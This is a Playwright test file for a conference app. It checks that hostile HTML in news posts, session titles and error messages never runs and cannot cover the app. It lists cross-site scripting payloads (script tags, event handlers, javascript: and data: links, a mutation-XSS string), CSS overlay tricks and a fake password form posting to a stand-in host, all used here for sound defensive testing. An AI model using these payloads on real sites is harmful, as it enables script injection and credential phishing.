/**
 * Hostile markup from the conference system runs nowhere in a real browser: a probe records
 * every execution, the page's policy reports every blocked attempt, and links keep only http,
 * https, mailto and tel.
 */
import { type Browser, expect, type Locator, type Page, test } from '@playwright/test';
import {
  logInThroughForm,
  openFromMenu,
  resetFaults,
  startAndAcceptTerms,
} from './support/appSteps';
import { figures } from './support/figures';
import { CONFERENCE, DEMO_LOGINS, demo } from './support/demo';

const payloads: Record<string, (id: string) => string> = {
  'script tag': (id) => `<script>__xss('${id}')</script>`,
  'event handler': (id) => `<img src="x" onerror="__xss('${id}')">`,
  'javascript: link': (id) => `<a href="javascript:__xss('${id}')">js</a>`,
  'data: link': (id) => `<a href="data:text/html,<script>__xss('${id}')</script>">data</a>`,
  'SVG with script': (id) => `<svg onload="__xss('${id}')"><script>__xss('${id}')</script></svg>`,
  'iframe srcdoc': (id) => `<iframe srcdoc="<script>parent.__xss('${id}')</script>"></iframe>`,
  'entity-encoded link': (id) => `<a href="&#106;avascript&#58;__xss('${id}')">enc</a>`,
  mutation: (id) => `<math><mtext><table><mglyph><style><img src=x onerror="__xss('${id}')">`,
  'details toggle': (id) =>
    `<details open ontoggle="__xss('${id}')"><summary>s</summary></details>`,
};

/**
 * Markup that takes the app over without a script, each element marked by its title: pinned
 * over the app (CSS comments and escapes are valid CSS), in the top layer, loading another
 * picture, or leaving the app when pressed (an image-map area).
 */
const takeovers = (path: string) =>
  [
    `<div title="takeover ${path}" style="position:/**/fixed;inset:0;z-index:2147483647">cover</div>`,
    `<div title="takeover ${path}" style="position:fi\\78ed;inset:0;z-index:2147483647">cover</div>`,
    `<div title="takeover ${path}" style="--p:fixed;position:var(--p);inset:0">cover</div>`,
    `<dialog open title="takeover ${path}">dialog</dialog><p popover title="takeover ${path}">popover</p>`,
    `<img title="takeover ${path}" src="x.png" srcset="https://example.org/p.png 2x" alt="">`,
    // The app's own classes of pinned layers, borrowed.
    `<div class="inAppBrowser optionsMenuScrim" title="cover ${path}">cover</div>`,
    `<img src="x.png" usemap="#map" alt="" width="20" height="20"><map name="map">` +
      `<area title="takeover ${path}" href="https://example.org/area" shape="rect" coords="0,0,20,20" alt="area"></map>`,
  ].join('');

/**
 * All payloads for one path, each with its own probe id, after a harmless link and bold text
 * that must stay (the mutation payload swallows whatever follows it, so the takeovers come first).
 */
const corpus = (path: string) =>
  '<a href="https://example.org/">kept link</a> <b>kept</b> ' +
  takeovers(path) +
  Object.entries(payloads)
    .map(([name, payload]) => payload(`${path}|${name}`))
    .join(' ');

/** The marked elements that were kept in a form that takes the app over, as "path: what". */
const keptTakeovers = (page: Page) =>
  page.evaluate(() =>
    Array.from(document.querySelectorAll('[title^="takeover "]')).flatMap((element) => {
      const where = element.getAttribute('title')!.slice('takeover '.length);
      const found: string[] = [];
      const { position } = getComputedStyle(element);
      if (position === 'fixed' || position === 'sticky') found.push(`${position} position`);
      if (element.matches('dialog, [popover], [srcset]')) found.push(element.tagName);
      if (element.matches('area')) {
        const press = new MouseEvent('click', { bubbles: true, cancelable: true });
        element.dispatchEvent(press);
        if (!press.defaultPrevented) found.push('area leaves the app');
      }
      return found.map((what) => `${where}: ${what}`);
    }),
  );

interface Probe {
  ran: string[];
  violations: string[];
}

async function installProbe(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const probe = { ran: [] as string[], violations: [] as string[] };
    Object.assign(window, { __probe: probe, __xss: (id: string) => probe.ran.push(id) });
    document.addEventListener('securitypolicyviolation', (event) =>
      probe.violations.push(event.violatedDirective),
    );
  });
}

/**
 * Waits until every handler that inserted markup could set off has had its turn: each picture
 * has loaded or failed (a lazy one outside the screen never loads), each frame has loaded, and
 * a task and a frame have passed since (a `details` element's toggle event comes in a task of
 * its own).
 */
async function markupSettled(page: Page): Promise<void> {
  await page.evaluate(() =>
    Promise.all(
      Array.from(document.images)
        .filter((image) => !image.complete && image.loading !== 'lazy')
        .map(
          (image) =>
            new Promise((resolve) => {
              image.addEventListener('load', resolve, { once: true });
              image.addEventListener('error', resolve, { once: true });
            }),
        ),
    ),
  );
  await Promise.all(page.frames().map((frame) => frame.waitForLoadState('load')));
  await page.evaluate(
    () => new Promise((resolve) => setTimeout(() => requestAnimationFrame(() => resolve(null)), 0)),
  );
}

// The probe is always installed before it is read; the page's types do not know it.
const readProbe = (page: Page) =>
  // The probe's record on the page's window, which the app's types do not know.
  page.evaluate(() => (window as unknown as { __probe: Probe }).__probe);

async function publishNews(browser: Browser, title: string, text: string, publisher: string) {
  const organisers = await browser.newPage();
  await organisers.goto(demo.urls.news);
  await organisers.getByLabel('Conference').selectOption({ label: 'ICMB 2026' });
  await organisers.getByLabel('Title').fill(title);
  await organisers.getByLabel('Text (HTML)').fill(text);
  await organisers.getByLabel('Publisher').fill(publisher);
  await organisers.getByRole('button', { name: 'Publish and notify' }).click();
  await expect(organisers.getByRole('status')).toContainText('Published');
  await organisers.close();
}

/**
 * Links of a region that lead to a scheme other than the four that may stay. A redirected
 * link (opened in the in-app browser) keeps its address in "orig-href" behind an inert target.
 */
const foreignLinks = (page: Page, selector: string) =>
  page.locator(`${selector} a[href]`).evaluateAll((links) =>
    links
      .map((link) => {
        const href = link.getAttribute('href') ?? '';
        const original = link.getAttribute('orig-href');
        return href === 'javascript:void(0)' && original !== null ? original : href;
      })
      .filter((href) => /^[a-z][a-z0-9+.-]*:/i.test(href) && !/^(https?|mailto|tel):/i.test(href)),
  );

test.beforeEach(async () => {
  await demo.reset();
});

test.afterEach(resetFaults);

/** Markup that tries to leave its box: a style sheet, a covering fake login, a remote picture. */
const HOSTILE =
  '<style>.sessionEntryRow{display:none !important}</style>' +
  '<a href="https://other.example/phish">Opening</a>' +
  '<div style="position:fixed;inset:0;background:#c00;z-index:9999">' +
  '<form action="https://other.example/steal"><input type="password" placeholder="Password">' +
  '</form></div><img src="https://other.example/pixel.png">';

/** Taps a link that leads to another site: it opens in a new tab, which is closed again. */
async function followToNewTab(page: Page, link: Locator): Promise<void> {
  const tab = page.waitForEvent('popup');
  await link.click();
  const opened = await tab;
  expect(opened.url()).toBe('https://other.example/phish');
  await opened.close();
  // No blank frame over the app: a site of another origin is never framed.
  await expect(page.locator('.inAppBrowser')).toHaveCount(0);
}

const twoDigits = (value: number) => String(value).padStart(2, '0');
const dayText = (date: Date) =>
  `${date.getFullYear()}-${twoDigits(date.getMonth() + 1)}-${twoDigits(date.getDate())}`;
const timeText = (date: Date) => `${twoDigits(date.getHours())}:${twoDigits(date.getMinutes())}`;

test('markup in an activity title and in a server message stays in its box and keeps the app', async ({
  page,
}) => {
  const remote: string[] = [];
  await page.context().route('https://other.example/**', async (route) => {
    remote.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' });
  });
  // The first session of the program begins in five minutes, under the hostile title.
  await page.route(/childpage=PRELIMINARYPROGRAM/, async (route) => {
    const response = await route.fetch();
    const answer = JSON.parse(Buffer.from(await response.text(), 'base64').toString('utf8')) as {
      result: Record<string, unknown>[];
    };
    const start = new Date(Date.now() + 5 * 60_000);
    Object.assign(answer.result[0]!, {
      longname: HOSTILE,
      shortname: HOSTILE,
      dateofsession: dayText(start),
      starttimeofsession: timeText(start),
      endtimeofsession: '23:59',
    });
    await route.fulfill({
      response,
      body: Buffer.from(JSON.stringify(answer), 'utf8').toString('base64'),
    });
  });
  await startAndAcceptTerms(page);
  await logInThroughForm(page, DEMO_LOGINS.anna);
  const appAddress = page.url();

  const activity = page.locator('.schedulePanelPanelControl .sessionActivityPanelEntry').first();
  await expect(activity).toContainText('Opening');
  await expect(activity.locator('style, form, input, img, [style]')).toHaveCount(0);
  await followToNewTab(page, activity.locator('a'));
  expect(page.url()).toBe(appAddress);
  await expect(page.locator('#loggedInPanel')).toBeVisible();

  await openFromMenu(page, 'Sessions');
  const program = page.locator('.sessionsPanelPanelControl');
  await expect(program.locator('.sessionEntryRow').first()).toBeVisible();
  await demo.setFault({
    key: 'DIVIVORED/MYSCHEDULE/insert',
    kind: 'error',
    error: { header: 'Refused', message: HOSTILE },
  });
  await program.locator('.sessionSelectionCheckbox[isChecked="false"]').first().click();
  const message = page.locator('#messageContainer .message').last();
  await expect(message).toContainText('Opening');
  await expect(message.locator('style, form, input, img, [style]')).toHaveCount(0);
  await expect(page.locator('input[type="password"]:visible')).toHaveCount(0);
  await followToNewTab(page, message.locator('a'));
  expect(page.url()).toBe(appAddress);
  await expect(program.locator('.sessionEntryRow').first()).toBeVisible();
  expect(remote.filter((url) => !url.startsWith('https://other.example/phish'))).toEqual([]);
});

test('hostile markup in news and in error messages runs nowhere, and only safe links stay', async ({
  page,
  browser,
}) => {
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await installProbe(page);
  await publishNews(browser, 'Programme update', corpus('news text'), 'Office');
  await startAndAcceptTerms(page);
  await logInThroughForm(page, DEMO_LOGINS.anna, CONFERENCE.icmb);
  await openFromMenu(page, 'News');
  const news = page.locator('.announcementsPanelPanelControl');
  await expect(news).toContainText('kept link');

  await demo.setFault({
    key: 'DIVIVORED/TICKET/select',
    kind: 'error',
    error: { code: 5, header: corpus('error header'), message: corpus('error message') },
  });
  await openFromMenu(page, 'Reload app data');
  const strip = page.locator('#messageContainer');
  await expect(strip).toContainText('kept link');
  // Image loads, frames and toggles have had their chance to fire.
  await markupSettled(page);
  await strip.locator('a').first().hover();

  const probe = await readProbe(page);
  const table: Record<string, Record<string, number>> = {};
  for (const path of ['news text', 'error header', 'error message']) {
    table[path] = Object.fromEntries(
      Object.keys(payloads).map((name) => [
        name,
        probe.ran.filter((id) => id === `${path}|${name}`).length,
      ]),
    );
  }
  await figures('hostile markup that ran, by place (goal 0)', table);
  expect(probe.ran).toEqual([]);
  expect(dialogs).toEqual([]);
  // No handler reaches the page. (Chromium reports each handler attribute of the sanitiser's
  // inert parse as a policy violation, although none of them is ever attached or run.)
  const handlers = await page.evaluate(() =>
    Array.from(document.querySelectorAll('*')).flatMap((element) =>
      Array.from(element.attributes)
        .filter((attribute) => attribute.name.toLowerCase().startsWith('on'))
        .map((attribute) => `${element.tagName} ${attribute.name}`),
    ),
  );
  expect(handlers).toEqual([]);
  await figures("policy reports of the sanitiser's inert parse", probe.violations.length);
  const appAddress = page.url();
  // The marked elements are there (as harmless ones), so that the check below has something to see.
  await expect(news.locator('[title="takeover news text"]')).not.toHaveCount(0);
  expect(await keptTakeovers(page)).toEqual([]);
  // Whatever classes the markup borrows, the app's menu button stays on top and reachable.
  expect(
    await page.locator('.menuButton').evaluate((button) => {
      const box = button.getBoundingClientRect();
      return button.contains(
        document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2),
      );
    }),
  ).toBe(true);
  await expect(page.locator('#loggedInPanel')).toBeVisible();
  expect(page.url()).toBe(appAddress);
  expect(await foreignLinks(page, '#messageContainer')).toEqual([]);
  expect(await foreignLinks(page, '.announcementsPanelPanelControl')).toEqual([]);
  await expect(news.locator('b', { hasText: 'kept' })).toHaveCount(1);
  await page.screenshot({
    path: `${process.env.SHOT_DIR ?? 'test-results'}/reliability-markup.png`,
  });
});
